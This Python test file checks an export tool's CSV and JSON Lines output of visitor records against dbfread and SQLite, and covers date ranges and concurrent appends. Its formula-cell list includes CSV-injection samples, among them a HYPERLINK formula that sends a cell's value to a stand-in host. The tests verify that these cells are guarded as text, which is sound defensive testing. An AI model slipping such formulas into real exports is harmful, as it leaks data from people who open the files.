"""quillant-admin export against readers written elsewhere: every value,
deleted flag and count as dbfread reads the same file, the CSV as SQLite's own
importer parses it, date ranges, and exports taken while writers append.

Run with the system python3: python3 admin_export_test.py QUILLANT_ADMIN STORAGE_TOOL
"""

import csv
import io
import json
import os
import shutil
import sqlite3
import subprocess
import sys
import tempfile
import time
import unittest

import dbfread

from visitor_files import FIELDS, one_failure_line, read, run, visit, visitor_file, write

TOOL = None
STORAGE_TOOL = None

# Values a third-party editor may leave, beside what the programs store: quotes,
# commas, line breaks, Latin-1 letters, leading blanks, a field full to its width.
AWKWARD_RECORDS = [
    visit(b"plain"),
    visit(b'say "hi", twice', b"*"),
    visit(b"line\r\nbreak", browser=b"Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 KHT"),
    visit(b"caf\xe9 \xfcber \xa9", address=b"  leading"),
    visit(b"", b"*", address=b"", browser=b""),
    visit(b"comma,only", date=b"1997/03/04"),
    visit(b"x" * 40, date=b"1998/01/01", time=b"23:59:59"),
]


# Values a spreadsheet would run as formulas, beside near misses it shows as text.
FORMULA_CELLS = [
    # stored, as the CSV line holds it by default
    (b'=HYPERLINK("http://x/?"&F2,"y")', b'"\'=HYPERLINK(""http://x/?""&F2,""y"")"'),
    (b"+1", b"'+1"),
    (b"-2+3", b"'-2+3"),
    (b"@SUM(A1:A9)", b"'@SUM(A1:A9)"),
    (b"\tx", b"'\tx"),
    (b"\rx", b"\"'\rx\""),
    (b"=a,b", b"\"'=a,b\""),
    (b" =1", b" =1"),
    (b"a=1", b"a=1"),
    (b"", b""),
]


def dbfread_rows(path):
    """(live, deleted) rows of the seven values, decoded as Latin-1, as dbfread reads them."""
    table = dbfread.DBF(path, encoding="latin-1", char_decode_errors="strict")
    live = [[record[name] for name in FIELDS] for record in table]
    deleted = [[record[name] for name in FIELDS] for record in table.deleted]
    return live, deleted


def csv_rows(text):
    rows = list(csv.reader(io.StringIO(text, newline=""), strict=True))
    return rows[0], rows[1:]


class ExportFolder(unittest.TestCase):
    def setUp(self):
        self.folder = tempfile.mkdtemp(prefix="quillant-export-")
        self.path = os.path.join(self.folder, "quillant.DBF")

    def tearDown(self):
        shutil.rmtree(self.folder)

    def export(self, *options):
        result = run([TOOL, "export", self.path] + list(options))
        self.assertEqual(result.returncode, 0, result.stderr)
        return result.stdout


class AgainstDbfread(ExportFolder):
    def setUp(self):
        super().setUp()
        write(self.path, visitor_file(AWKWARD_RECORDS))
        self.live, self.deleted = dbfread_rows(self.path)

    def test_csv_holds_what_dbfread_reads(self):
        for choice, expected in [("skip", self.live), ("only", self.deleted),
                                 ("include", None)]:
            with self.subTest(deleted=choice):
                header, rows = csv_rows(self.export("--deleted", choice).decode("utf-8"))
                self.assertEqual(header, ["record", "deleted"] + FIELDS)
                if expected is None:
                    self.assertEqual(len(rows), len(self.live) + len(self.deleted))
                    self.assertEqual([r[2:] for r in rows if r[1] == "false"], self.live)
                    self.assertEqual([r[2:] for r in rows if r[1] == "true"], self.deleted)
                    self.assertEqual([int(r[0]) for r in rows], list(range(1, len(rows) + 1)))
                else:
                    self.assertEqual([r[2:] for r in rows], expected)

    def test_csv_quoting_is_exact(self):
        lines = self.export("--deleted", "include").split(b"\r\n")
        self.assertEqual(lines[0], b"record,deleted,DATE,TIME,HOST,ADDRESS,USER,IDENT,BROWSER")
        self.assertEqual(lines[1], b"1,false,1997/03/03,08:05:03,plain,10.0.0.1,,,Mozilla/4.0")
        self.assertEqual(lines[2], b'2,true,1997/03/03,08:05:03,"say ""hi"", twice",10.0.0.1,,,'
                                   b"Mozilla/4.0")
        self.assertEqual(lines[3], b'3,false,1997/03/03,08:05:03,"line')
        self.assertIn("caf\u00e9 \u00fcber \u00a9".encode("utf-8"), lines[5])
        self.assertEqual(lines[-1], b"")

    def test_json_lines_hold_what_dbfread_reads(self):
        objects = [json.loads(line) for line in
                   self.export("--format", "jsonl", "--deleted", "include").splitlines()]
        self.assertEqual(len(objects), len(AWKWARD_RECORDS))
        self.assertEqual([[o[name] for name in FIELDS] for o in objects if not o["deleted"]],
                         self.live)
        self.assertEqual([[o[name] for name in FIELDS] for o in objects if o["deleted"]],
                         self.deleted)
        self.assertEqual(list(objects[0]), ["record", "deleted"] + FIELDS)

    def test_sqlite_imports_the_csv(self):
        csv_path = os.path.join(self.folder, "visits.csv")
        write(csv_path, self.export("--deleted", "include"))
        database = os.path.join(self.folder, "visits.db")
        result = run(["sqlite3", database, ".import --csv %s visits" % csv_path])
        self.assertEqual(result.returncode, 0, result.stderr)
        with sqlite3.connect(database) as connection:
            rows = connection.execute("SELECT * FROM visits ORDER BY CAST(record AS INTEGER)")
            rows = [list(row) for row in rows]
        self.assertEqual(len(rows), len(AWKWARD_RECORDS))
        self.assertEqual([r[2:] for r in rows if r[1] == "false"], self.live)
        self.assertEqual([r[2:] for r in rows if r[1] == "true"], self.deleted)

    def test_output_file_is_new_and_equal(self):
        out = os.path.join(self.folder, "visits.csv")
        self.assertEqual(run([TOOL, "export", self.path, "-o", out]).returncode, 0)
        self.assertEqual(read(out), self.export())
        result = run([TOOL, "export", self.path, "-o", out, "--format", "jsonl"])
        self.assertEqual(result.returncode, 2)
        one_failure_line(self, result, out)
        self.assertEqual(read(out), self.export())


class FormulaCells(ExportFolder):
    def test_formula_starts_are_guarded_unless_raw(self):
        # The browser text in the last field, a formula start in every other field once.
        records = [visit(b"h", browser=stored) for stored, _ in FORMULA_CELLS]
        records.append((b" ", [b"=1", b"+2", b"-3", b"@4", b"=5", b"+6", b"-7"]))
        write(self.path, visitor_file(records))
        lines = self.export().split(b"\r\n")[1:-1]
        raw = self.export("--raw-cells")
        for (stored, guarded), line in zip(FORMULA_CELLS, lines):
            with self.subTest(stored=stored):
                self.assertTrue(line.endswith(b"," + guarded), line)
        self.assertEqual(lines[-1], b"%d,false,'=1,'+2,'-3,'@4,'=5,'+6,'-7" % len(records))
        # Raw cells hold the stored values, as dbfread reads them.
        header, rows = csv_rows(raw.decode())
        self.assertEqual([r[2:] for r in rows], dbfread_rows(self.path)[0])
        # JSON Lines are the same either way.
        self.assertEqual([json.loads(line)["BROWSER"] for line in
                          self.export("--format", "jsonl").splitlines()[:-1]],
                         [stored.decode("latin-1") for stored, _ in FORMULA_CELLS])

    def test_raw_cells_import_into_sqlite_as_stored(self):
        write(self.path, visitor_file([visit(b"=1+1", address=b"-"), visit(b"@x")]))
        csv_path = os.path.join(self.folder, "visits.csv")
        write(csv_path, self.export("--raw-cells"))
        database = os.path.join(self.folder, "visits.db")
        result = run(["sqlite3", database, ".import --csv %s visits" % csv_path])
        self.assertEqual(result.returncode, 0, result.stderr)
        with sqlite3.connect(database) as connection:
            rows = list(connection.execute("SELECT HOST, ADDRESS FROM visits"))
        self.assertEqual(rows, [("=1+1", "-"), ("@x", "10.0.0.1")])


class DateRange(ExportFolder):
    def test_from_and_to_are_inclusive(self):
        records = [visit(b"a", date=b"1997/03/02"), visit(b"b", date=b"1997/03/03"),
                   visit(b"c", date=b"1997/03/04"), visit(b"d", date=b"1997/03/05"),
                   visit(b"e", date=b"03/04/1997")]
        write(self.path, visitor_file(records))
        for options, hosts in [([], "abcde"), (["--from", "1997/03/03"], "bcd"),
                               (["--to", "1997/03/04"], "abc"),
                               (["--from", "1997/03/03", "--to", "1997/03/04"], "bc"),
                               (["--from", "1998/01/01"], "")]:
            with self.subTest(options=options):
                result = run([TOOL, "export", self.path] + options)
                self.assertEqual(result.returncode, 0)
                _, rows = csv_rows(result.stdout.decode())
                self.assertEqual("".join(r[4] for r in rows), hosts)
                # The record of the wrong shape is named as left out, never silently.
                self.assertEqual(b"left out" in result.stderr, bool(options))


class WhileWritersAppend(ExportFolder):
    WRITERS = 8
    PER_WRITER = 150

    def test_each_export_is_a_whole_prefix(self):
        write(self.path, visitor_file([]))
        writers = [subprocess.Popen([STORAGE_TOOL, "append-many", self.path, "w%d" % i,
                                     str(self.PER_WRITER)], stderr=subprocess.PIPE)
                   for i in range(self.WRITERS)]
        exports = []
        while any(w.poll() is None for w in writers):
            exports.append(self.export("--format", "jsonl"))
        for writer in writers:
            _, errors = writer.communicate()
            self.assertEqual(writer.returncode, 0, errors)
        exports.append(self.export("--format", "jsonl"))
        final = exports[-1].splitlines()
        self.assertEqual(len(final), self.WRITERS * self.PER_WRITER)
        for export in exports:
            lines = export.splitlines()
            # A prefix of the final file, record for record, nothing torn.
            self.assertEqual(lines, final[:len(lines)])
        hosts = sorted(json.loads(line)["HOST"] for line in final)
        self.assertEqual(hosts, sorted("w%d-%d" % (w, i) for w in range(self.WRITERS)
                                       for i in range(self.PER_WRITER)))
        self.assertGreater(len(exports), 2)


if __name__ == "__main__":
    TOOL = os.path.abspath(sys.argv[1])
    STORAGE_TOOL = os.path.abspath(sys.argv[2])
    unittest.main(argv=[sys.argv[0]], verbosity=2)
